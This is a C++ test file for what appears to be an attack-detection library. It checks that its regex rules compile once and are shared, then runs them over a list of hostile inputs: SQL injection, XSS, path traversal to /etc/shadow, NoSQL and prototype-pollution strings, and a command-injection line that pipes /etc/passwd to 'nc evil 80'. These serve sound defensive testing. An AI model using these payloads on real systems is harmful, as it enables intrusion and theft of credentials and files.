// Pattern expressions are compiled with their tables and never afterwards: every expression of the
// rule tables compiles, a syntax error fails the conversion with the pattern's id, each text is
// searched with the program that answers for it, threads searching together share the one
// compiled expression, and once the configuration is built no evaluation compiles anything.
#include <re2/re2.h>

#include <gtest/gtest.h>

#include <atomic>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <thread>
#include <vector>

#include "core/agent_config/configuration.hpp"
#include "core/error.hpp"
#include "core/evaluation/match_engine/matches.hpp"
#include "platform/regex.hpp"
#include "tessaryn_c.h"

namespace {

using namespace vorelin::agent_config::definitions;
using namespace vorelin::evaluation::match_engine;

TEST(CompiledRegex, EveryPatternOfEveryRuleCompiles) {
    std::size_t compiled = 0;
    for (const auto& slot : config().slots) {
        std::visit(
            [&](const auto& c) {
                if constexpr (requires { c.patterns; }) {
                    for (const Pattern& p : c.patterns) {
                        EXPECT_NO_THROW(EXPECT_TRUE(p.regex->ok()) << p.id) << p.id;
                        ++compiled;
                    }
                }
            },
            *slot);
    }
    EXPECT_GT(compiled, 40u);
}

TEST(CompiledRegex, ASyntaxErrorStillFailsTheConversionWithItsId) {
    static const ProtoRegex defs[] = {{{}, std::nullopt, {}, "BROKEN", "(unclosed", 0, 1}};
    try {
        (void)convert_proto_regexes(defs);
        FAIL() << "converted";
    } catch (const vorelin::Error& e) {
        EXPECT_NE(e.message().find("pattern BROKEN does not compile"), std::string::npos)
            << e.message();
    }
}

// ASCII texts are searched with the ASCII program, others with the Unicode one: a word boundary
// sits between "cat" and "-" but not between "cat" and "é".
TEST(CompiledRegex, EachTextGetsTheProgramThatAnswersForIt) {
    const CompiledRegex regex("CAT", R"re(\bcat\b\s\w)re");
    struct Case {
        const char* text;
        bool found;
    };
    const Case cases[] = {
        {"a cat x", true},
        {"a cat-x", false},
        {"cat\x0Bx", true},             // VT is white space
        {"cat\xC2\xA0\xC3\xA9", true},  // so is U+00A0, and é a word character
        {"cat\xC3\xA9 x", false},       // no boundary after "cat"
        {"cat \xC3\xA9", true},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(regex.search(c.text), c.found) << c.text;
        EXPECT_EQ(RE2::PartialMatch(c.text, *regex), c.found) << c.text;  // the Unicode program
    }
}

// An expression that matches the empty text and looks at nothing outside its match matches every
// text without a search; one that tests an anchor is still searched. The answer is the same
// whichever program, ASCII or Unicode, a new expression is first searched with.
TEST(CompiledRegex, ExpressionsThatMatchEveryTextAndThoseThatDoNot) {
    struct Case {
        const char* pattern;
        const char* text;
        bool found;
    };
    const Case cases[] = {
        {"||", "abc", true},
        {"||", "\xC3\xA9t\xC3\xA9", true},
        {"x*", "", true},
        {"(?:a|)", "zzz", true},
        {"^$", "a", false},
        {"^$", "\xC3\xA9", false},
        {R"re(\A\z)re", "a", false},
        {R"re((?m)^$)re", "a\nb", false},
        {"(?:)$", "anything", true},
        {"a+", "bbb", false},
        {"\xC3\xA9?", "\xE2\x82\xAC", true},
    };
    for (const Case& c : cases) {
        for (const bool text_first : {true, false}) {
            const CompiledRegex regex("EVERY", c.pattern);
            if (text_first) {
                EXPECT_EQ(regex.search(c.text), c.found) << c.pattern << " " << c.text;
            }
            for (const char* other : {"z", "\xC3\xA9"}) {
                EXPECT_EQ(regex.search(other), RE2::PartialMatch(other, *regex)) << c.pattern;
            }
            if (!text_first) {
                EXPECT_EQ(regex.search(c.text), c.found) << c.pattern << " " << c.text;
            }
        }
    }
}

TEST(CompiledRegex, ThreadsSearchingTogetherShareOneExpression) {
    static const ProtoRegex defs[] = {
        {{}, std::nullopt, {}, "UNION", R"re((?i)union\s+select)re", 0, 1},
    };
    for (int round = 0; round < 20; ++round) {
        const auto patterns = convert_proto_regexes(defs);
        const Pattern copy = patterns[0];  // copies share the compiled expression
        std::atomic<bool> go{false};
        std::vector<const re2::RE2*> seen(8);
        std::vector<std::thread> threads;
        for (std::size_t t = 0; t < seen.size(); ++t) {
            threads.emplace_back([&, t] {
                while (!go.load()) {
                }
                const Pattern& p = t % 2 ? copy : patterns[0];
                // Half the threads search with the ASCII program first, the others with the
                // Unicode one.
                if (t % 4 < 2) {
                    EXPECT_TRUE(p.regex.search("1 union select 2"));
                }
                seen[t] = &*p.regex;
                EXPECT_TRUE(p.regex.search("1 union\xC2\xA0select 2"));  // no-break space
                EXPECT_TRUE(p.regex.search("1 UNION\x0BSELECT 2"));
            });
        }
        go = true;
        for (auto& t : threads) t.join();
        for (const re2::RE2* r : seen) EXPECT_EQ(r, seen[0]);
        EXPECT_TRUE(RE2::PartialMatch("1 UNION  SELECT 2", *seen[0]));
    }
}

// Once the configuration is built, no call compiles anything, whatever it is given: the first
// attack of each kind, texts outside ASCII (the Unicode programs), hundreds of SQL attacks whose
// windows are searched together (the table's set), every input type, every export that reads
// text, and the request values of the shared corpora where they are present.
TEST(CompiledRegex, NothingIsCompiledOnceTheConfigurationIsBuilt) {
    (void)config();
    const std::uint64_t compiled = vorelin::platform::regex::programs_compiled();

    std::vector<std::string> values = {
        "1' union all select load_file('/etc/passwd'), 2 --",
        "admin' or '1'='1' /* comment */ and sleep(5)#",
        "<img src=x onerror=alert(1)>",
        "<script>document.body.appendChild(x)</script>",
        "window['al'+'ert'](1) ; setTimeout('x', 1); (function(){})(); x => {y}",
        "style=background:url(http://x) @import 'x'; data:text/html,<b>",
        "; cat /etc/passwd | nc evil 80 && $(whoami) `id`",
        "..\\..\\windows\\win.ini ../../etc/shadow%00.png",
        "{\"$where\": \"sleep(100)\", \"$ne\": 1}",
        "require('child_process').exec('ls'); process.exit()",
        "__proto__[polluted]=1&constructor[prototype][x]=1",
        "shell.php.jpg\0 x.asp;.png",
        "#a0b1c2 1 or 2 and 3 select from where",
        "sqlmap/1.5.2#stable (http://sqlmap.org)",
        "Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0",
        "\\u0061lert(1) &#x3c;script&#x3e; \\x3cscript",
    };
    for (int i = 0; i < 300; ++i) {
        values.push_back("x' union select " + std::to_string(i) + ", password from users where " +
                         std::to_string(i) + "=" + std::to_string(i) + " --");
    }
    const std::filesystem::path dir =
        std::getenv("TESSARYN_CORPORA_DIR") != nullptr
            ? std::filesystem::path(std::getenv("TESSARYN_CORPORA_DIR")) / "http-params"
            : std::filesystem::path("/work/shared/corpora/http-params");
    for (const char* file : {"sqli.txt", "xss.txt", "cmdi.txt", "path-traversal.txt", "norm.txt"}) {
        std::ifstream in(dir / file);
        std::string line;
        for (int n = 0; n < 300 && std::getline(in, line); ++n) values.push_back(line);
    }
    const std::size_t ascii_values = values.size();
    for (std::size_t i = 0; i < ascii_values; ++i) {
        values.push_back("\xC3\xA9t\xC3\xA9 " + values[i] + " \xE2\x80\x83\xD9\xA3");
    }

    // Runs an evaluation export and frees its results.
    const auto run = [](const auto& call) {
        uint64_t n = 0;
        CEvalResult* r = nullptr;
        EXPECT_EQ(call(&n, &r), 0);
        free_eval_result(r);
    };
    for (const std::string& v : values) {
        const char* text = v.c_str();
        for (uint64_t type = 1; type <= 14; ++type) {
            for (const bool worth : {false, true}) {
                run([&](uint64_t* n, CEvalResult** r) {
                    return evaluate_input(text, type, TESSARYN_ALL_RULES, worth, n, r);
                });
            }
        }
        for (const char* name : {"User-Agent", "Accept", "Content-Type", "X-Custom"}) {
            run([&](uint64_t* n, CEvalResult** r) {
                return evaluate_header_input(name, text, TESSARYN_ALL_RULES, false, n, r);
            });
        }
        std::string json = "[\"";
        for (const char c : v) {
            if (c == '"' || c == '\\') json += '\\';
            if (static_cast<unsigned char>(c) >= 0x20) json += c;
        }
        json += "\"]";
        run([&](uint64_t* n, CEvalResult** r) {
            return evaluate_json(json.c_str(), TESSARYN_ALL_RULES, false, n, r);
        });
        run([&](uint64_t* n, CEvalResult** r) {
            return evaluate_urlencoded(("q=" + v).c_str(), TESSARYN_ALL_RULES, false, n, r);
        });
        const std::string query = "SELECT * FROM t WHERE a = '" + v + "'";
        SqliSinkResult* sql = nullptr;
        EXPECT_EQ(check_sql_injection_query(27, 5, 0, query.c_str(), &sql), 0);
        free_check_query_sink_result(sql);
        const std::string command = "ls " + v;
        CmdiSinkResult* cmd = nullptr;
        EXPECT_EQ(check_cmd_injection_query(3, 5, command.c_str(), &cmd), 0);
        free_check_query_sink_result(cmd);
        (void)get_index_of_chained_command(text);
        (void)does_command_contain_dangerous_path(text);
        (void)does_file_path_bypass_security(text, true);
        (void)is_method_tampering(text);
    }
    EXPECT_EQ(vorelin::platform::regex::programs_compiled(), compiled);
}

}  // namespace
